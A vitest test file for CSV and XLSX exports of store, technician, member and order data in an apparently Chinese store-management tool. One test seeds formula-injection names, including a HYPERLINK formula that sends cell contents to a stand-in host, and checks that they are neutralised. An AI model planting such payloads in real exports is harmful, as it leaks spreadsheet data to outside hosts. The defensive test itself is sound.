import { existsSync, mkdtempSync, readdirSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { parse } from 'csv-parse/sync';
import ExcelJS from 'exceljs';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { ROLE_TECHNICIAN } from '../src/db/schema.js';
import { addDays, dayInTz, parseLocalDateTime } from '../src/lib/time.js';
import { exportsArea } from '../src/scripts/ops/exports.js';
import { storeAmountRecords, storeAssessRecords, storeMemberSummary, storeMembers, storeTeachRecords } from '../src/services/statistics/store.js';
import { achievementRecords } from '../src/services/statistics/technician.js';
import { createTestApp } from './helpers.js';
import { expectRefused, expectWriteRules, runVerb } from './opsRunKit.js';

// One seeded service for the file: the exports only read, and each case writes files of its own.
let app: Awaited<ReturnType<typeof createTestApp>>;
const dir = mkdtempSync(join(tmpdir(), 'velmora-exports-'));
const out = (name: string) => join(dir, name);
let today: string;
let from: string;
let stores: number[];
beforeAll(async () => {
  app = await createTestApp();
  today = dayInTz(new Date(), app.config.appTz);
  // Two weeks: shorter than the seed's history, so an export that ignored the range's start would differ.
  from = addDays(today, -14);
  stores = (await app.db.selectFrom('stores').select('id').orderBy('id').execute()).map((s) => s.id);
});
afterAll(async () => {
  await app.close();
  rmSync(dir, { recursive: true, force: true });
});

/** The file's rows as text, header first: a CSV through a parser, a workbook through exceljs. */
async function readBack(path: string): Promise<string[][]> {
  if (path.endsWith('.csv')) {
    const bytes = readFileSync(path);
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    return parse(bytes, { bom: true, relax_column_count: false }) as string[][];
  }
  const book = new ExcelJS.Workbook();
  await book.xlsx.readFile(path);
  const rows: string[][] = [];
  book.worksheets[0].eachRow((row) => rows.push((row.values as unknown[]).slice(1).map((v) => (v === null || v === undefined ? '' : String(v)))));
  return rows;
}

async function exported(verb: string, file: string, ...more: string[]) {
  const res = await runVerb(app, exportsArea, [verb, '--from', from, '--to', today, '--out', out(file), ...more]);
  expect(res.code, res.text).toBe(0);
  const [header, ...rows] = await readBack(out(file));
  return { header, rows, res };
}

const pageAll = { pageNo: 1, pageSize: 1000 };

describe.each(['csv', 'xlsx'])('exports as %s agree with the statistics pages', (ext) => {
  it('store performance: each store-day as the store page shows it', async () => {
    const { header, rows } = await exported('stores', `stores.${ext}`);
    expect(header).toEqual(['门店编号', '门店', '日期', '营业额（元）', '客单价（元）', '订单数', '客户数', '新增客户', '好评', '中评', '差评']);
    const range = { start: from, end: today };
    const expected: string[][] = [];
    for (const id of stores) {
      const cards = (await storeAmountRecords(app.db, id, { range, ...pageAll })).records.reverse();
      const grades = new Map((await storeAssessRecords(app.db, id, { range, ...pageAll })).records.map((r) => [r.times, r]));
      for (const c of cards) {
        const g = grades.get(c.times);
        expected.push([String(id), c.times, c.amount, c.averagePrice, String(c.order), String(c.customer), String(c.add), String(g?.good ?? 0), String(g?.middle ?? 0), String(c.bad)]);
      }
    }
    expect(expected.length).toBeGreaterThan(10);
    // Money compares as yuan with two decimals, whatever the file kept of a trailing zero.
    const money = (v: string) => Number(v).toFixed(2);
    expect(rows.map((r) => [r[0], r[2], money(r[3]), money(r[4]), ...r.slice(5)])).toEqual(expected.map((e) => [e[0], e[1], money(e[2]), money(e[3]), ...e.slice(4)]));
  });

  it('technician figures: the store page over the range, and the money of their achievement days', async () => {
    const { header, rows } = await exported('technicians', `technicians.${ext}`);
    expect(header).toEqual(['门店', '技师', '工号', '级别', '服务客户数', '完成订单', '业绩（元）', '老带新', '复购', '好评', '差评']);
    const range = { start: from, end: today };
    const page: string[][] = [];
    const money: string[] = [];
    for (const id of stores) {
      const teaches = await app.db.selectFrom('users').select(['id', 'name']).where('store_id', '=', id).where('role', '=', ROLE_TECHNICIAN).where('status', '=', 'active').orderBy('job_num').orderBy('id').execute();
      for (const r of (await storeTeachRecords(app.db, id, { range, ...pageAll }, app.config.appTz)).records) {
        page.push([r.name, String(r.total), String(r.oldAndNew), String(r.reBuy), String(r.good), String(r.bad)]);
        const teach = teaches.find((t) => t.name === r.name)!;
        const days = (await achievementRecords(app.db, teach.id, { range, ...pageAll })).records;
        money.push((days.reduce((sum, d) => sum + Math.round(Number(d.amount) * 100), 0) / 100).toFixed(2));
      }
    }
    expect(page.length).toBeGreaterThan(3);
    expect(rows.map((r) => [r[1], r[4], r[7], r[8], r[9], r[10]])).toEqual(page);
    expect(rows.map((r) => Number(r[6]).toFixed(2))).toEqual(money);
    expect(money.some((m) => Number(m) > 0)).toBe(true);
  });

  it('members: every member of a store over all days is the member page', async () => {
    const id = stores[0];
    const res = await runVerb(app, exportsArea, ['members', '--from', '2000-01-01', '--to', today, '--store', String(id), '--out', out(`members.${ext}`)]);
    expect(res.code, res.text).toBe(0);
    const [header, ...rows] = await readBack(out(`members.${ext}`));
    expect(header).toEqual(['门店', '姓名', '性别', '年龄', '手机号', '类型', '推荐人', '登记时间']);
    expect(rows).toHaveLength((await storeMemberSummary(app.db, id, app.config.appTz)).total);
    const listed = (await storeMembers(app.db, id, 1, 1000)).records;
    expect(rows.map((r) => [r[1], r[2], r[3]])).toEqual(listed.map((m) => [m.name, ({ 1: '男', 2: '女' } as Record<number, string>)[m.gender] ?? '未知', String(m.age)]));
  });
});

describe('order exports', () => {
  it('appointment orders placed on the range days of the app time zone, with money in yuan', async () => {
    // Two orders placed either side of the range's first midnight, in the app's zone.
    const model = await app.db.selectFrom('appointment_orders').selectAll().orderBy('id').executeTakeFirstOrThrow();
    const { id: _id, ...copy } = model;
    for (const [sn, local] of [['EDGE-IN', `${from} 07:30`], ['EDGE-OUT', `${addDays(from, -1)} 23:30`]]) {
      await app.db.insertInto('appointment_orders').values({ ...copy, coupon_id: null, order_sn: sn, created_at: parseLocalDateTime(local, app.config.appTz)!.toISOString() }).execute();
    }
    const { header, rows } = await exported('appointments', 'appointments.csv');
    expect(rows.map((r) => r[0])).toContain('EDGE-IN');
    expect(rows.map((r) => r[0])).not.toContain('EDGE-OUT');
    expect(header.slice(0, 9)).toEqual(['订单号', '门店', '技师', '顾客', '顾客电话', '项目', '时长（分钟）', '状态', '金额（元）']);
    const all = await app.db.selectFrom('appointment_orders').select(['order_sn', 'amount_cents', 'created_at']).execute();
    const inRange = all.filter((o) => dayInTz(new Date(o.created_at), app.config.appTz) >= from).sort((a, b) => a.created_at.localeCompare(b.created_at) || a.order_sn.localeCompare(b.order_sn));
    expect(inRange.length).toBeGreaterThan(10);
    expect(rows.map((r) => r[0]).sort()).toEqual(inRange.map((o) => o.order_sn).sort());
    const byNo = new Map(inRange.map((o) => [o.order_sn, o]));
    for (const r of rows) expect(r[8]).toBe((byNo.get(r[0])!.amount_cents / 100).toFixed(2));
    // Times are the app's wall clock, the form its pages show.
    expect(rows[0][11]).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}:\d{2}$/);
    expect(rows.every((r) => r[11].slice(0, 10) >= from && r[11].slice(0, 10) <= today)).toBe(true);
  });

  it('mall orders with their lines and money in yuan', async () => {
    const { header, rows } = await exported('mall', 'mall.xlsx', '--from', '2000-01-01');
    expect(header.slice(0, 11)).toEqual(['订单号', '买家', '买家手机号', '门店', '状态', '支付方式', '商品', '商品金额（元）', '运费（元）', '实付（元）', '积分']);
    const orders = await app.db.selectFrom('mall_orders').select(['order_sn', 'real_cents']).execute();
    expect(rows).toHaveLength(orders.length);
    const paid = (list: number[]) => list.reduce((a, b) => a + b, 0);
    expect(Math.round(paid(rows.map((r) => Number(r[9]) * 100)))).toBe(paid(orders.map((o) => o.real_cents)));
    expect(rows.every((r) => /×\d+/.test(r[6]))).toBe(true);
  });
});

describe('export rules', () => {
  it('neutralises text a spreadsheet would run, in the CSV; the workbook keeps it as a text cell', async () => {
    const store = stores[0];
    const now = new Date().toISOString();
    const names = ['=HYPERLINK("http://x.example/?"&A1,"点我")', '+86 1380', '-2+3', '@SUM(A1)', '\t=1+1', '王芳'];
    for (const [i, name] of names.entries()) {
      await app.db.insertInto('customers').values({ store_id: store, name, phone: `1390000${String(9000 + i)}`, type: '新客', created_at: now }).execute();
    }
    await exported('members', 'tricky.csv', '--store', String(store), '--from', today);
    const csv = (await readBack(out('tricky.csv'))).slice(1).map((r) => r[1]);
    expect(csv).toEqual(expect.arrayContaining([`'=HYPERLINK("http://x.example/?"&A1,"点我")`, "'+86 1380", "'-2+3", "'@SUM(A1)", "'\t=1+1", '王芳']));
    await exported('members', 'tricky.xlsx', '--store', String(store), '--from', today);
    const book = new ExcelJS.Workbook();
    await book.xlsx.readFile(out('tricky.xlsx'));
    const cells: ExcelJS.Cell[] = [];
    book.worksheets[0].getColumn(2).eachCell((c, row) => void (row > 1 && cells.push(c)));
    expect(cells.map((c) => c.type)).toEqual(cells.map(() => ExcelJS.ValueType.String));
    expect(cells.map((c) => c.value)).toEqual(expect.arrayContaining(names));
  });

  it('keeps the write rules: a rehearsal writes no file, a real run one, with an audit row', async () => {
    const argv = ['members', '--from', from, '--to', today, '--out', out('rules.xlsx')];
    const done = await expectWriteRules(app, exportsArea, argv, false);
    expect(done.lines[0]).toMatch(new RegExp(`^会员 ${from} 至 ${today}：\\d+ 行，已写入 ${out('rules.xlsx').replace(/[.\\/]/g, '\\$&')}$`));
    expect(existsSync(out('rules.xlsx'))).toBe(true);
    const rehearsal = await runVerb(app, exportsArea, [...argv.slice(0, -1), out('never.csv'), '--dry-run']);
    expect(rehearsal.code).toBe(0);
    expect(existsSync(out('never.csv'))).toBe(false);
  });

  it('refuses to replace a file without --force, and replaces it with', async () => {
    writeFileSync(out('kept.csv'), 'keep me');
    const argv = ['stores', '--from', from, '--to', today, '--out', out('kept.csv')];
    await expectRefused(app, exportsArea, argv, 1, `文件已存在：${out('kept.csv')}（要覆盖请加 --force）`);
    await expectRefused(app, exportsArea, [...argv, '--dry-run'], 1, /^【演练】/);
    expect(readFileSync(out('kept.csv'), 'utf8')).toBe('keep me');
    expect((await runVerb(app, exportsArea, [...argv, '--force'])).code).toBe(0);
    expect((await readBack(out('kept.csv')))[0][0]).toBe('门店编号');
    // Written beside the target and moved into place: nothing half-written is left behind.
    expect(readdirSync(dir).filter((f) => f.endsWith('.tmp'))).toEqual([]);
  });

  const bad: [string, string[], 1 | 2, string | RegExp][] = [
    ['no range', ['stores', '--out', out('x.csv')], 2, '需要 --from <开始日期> --to <结束日期>'],
    ['a day that is not one', ['stores', '--from', '2027-02-30', '--to', '2027-03-01', '--out', out('x.csv')], 2, '开始日期格式不正确，应为YYYY-MM-DD：2027-02-30 至 2027-03-01'],
    ['a range backwards', ['stores', '--from', '2027-03-01', '--to', '2027-02-01', '--out', out('x.csv')], 2, '开始日期不能晚于结束日期：2027-03-01 至 2027-02-01'],
    ['no file', ['stores', '--from', '2027-01-01', '--to', '2027-01-31'], 2, '需要 --out <文件>'],
    ['a format it does not write', ['stores', '--from', '2027-01-01', '--to', '2027-01-31', '--out', out('x.xls')], 2, `--out 的扩展名须为 .csv 或 .xlsx：${out('x.xls')}`],
    ['a folder that is not there', ['stores', '--from', '2027-01-01', '--to', '2027-01-31', '--out', out('no/x.csv')], 1, `文件夹不存在：${out('no')}`],
    ['an unknown store', ['technicians', '--from', '2027-01-01', '--to', '2027-01-31', '--store', '999', '--out', out('x.csv')], 1, '门店 #999 不存在'],
    ['an unknown option', ['mall', '--from', '2027-01-01', '--to', '2027-01-31', '--out', out('x.csv'), '--overwrite'], 2, '未知选项：--overwrite'],
  ];
  it.each(bad)('refuses %s, writes nothing', async (_name, argv, code, message) => {
    await expectRefused(app, exportsArea, argv, code, message);
    expect(existsSync(out('x.csv')) || existsSync(out('x.xls'))).toBe(false);
  });

  it('answers --json with what it wrote', async () => {
    const res = await runVerb(app, exportsArea, ['appointments', '--from', from, '--to', today, '--store', String(stores[1]), '--out', out('json.csv'), '--json']);
    expect(JSON.parse(res.lines[0])).toEqual({
      code: 0, ok: true, messages: [expect.stringMatching(/^预约订单 .+（门店 #\d+）：\d+ 行，已写入 /)],
      data: { path: out('json.csv'), rows: expect.any(Number), bytes: readFileSync(out('json.csv')).length, from, to: today, storeId: stores[1] },
    });
  });
});
